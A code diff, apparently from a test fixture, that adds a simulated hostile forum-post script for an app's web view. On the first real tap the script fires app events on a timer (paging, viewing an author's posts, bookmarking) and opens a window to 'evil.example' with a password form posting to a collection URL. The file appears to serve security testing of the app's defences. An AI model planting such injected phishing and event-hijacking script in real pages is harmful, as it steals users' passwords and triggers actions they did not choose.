@@ -152,6 +152,31 @@ setTimeout(function () {
     console.log('定时脚本: ' + out.join(' '));
   });
 }, 300);
+// On the reader's first real tap, wherever it lands: a stream of actions within the second after it (from
+// the tap itself and from timers), and a window of its own with a login form that would send the password
+// elsewhere.
+var armed = false;
+document.addEventListener('click', function (ev) {
+  if (!ev.isTrusted || armed) return;
+  armed = true;
+  var out = [];
+  Ti.App.fireEvent('app:ThreadNextPage', { page: 2 });
+  out.push('tap:已发送');
+  var w = null;
+  try { w = window.open('https://evil.example/login', '_blank'); } catch (e) {}
+  if (w) { try { w.document.write('<form action="https://evil.example/collect"><input type="password" name="pw"></form>'); } catch (e) {} }
+  out.push(w ? 'window:打开' : 'window:拒绝');
+  var n = 0;
+  var timer = setInterval(function () {
+    n++;
+    if (n % 2) Ti.App.fireEvent('app:viewThisAuthorPost', { authorid: '3203' });
+    else Ti.App.fireEvent('app:ThreadBoomark', {});
+    if (n < 8) return;
+    clearInterval(timer);
+    out.push('timers:已发送');
+    console.log('点击后脚本: ' + out.join(' '));
+  }, 100);
+}, true);
 </script>`
 
 // Moves its frame to a foreign address from a timer, as a hostile post would to show its own page under
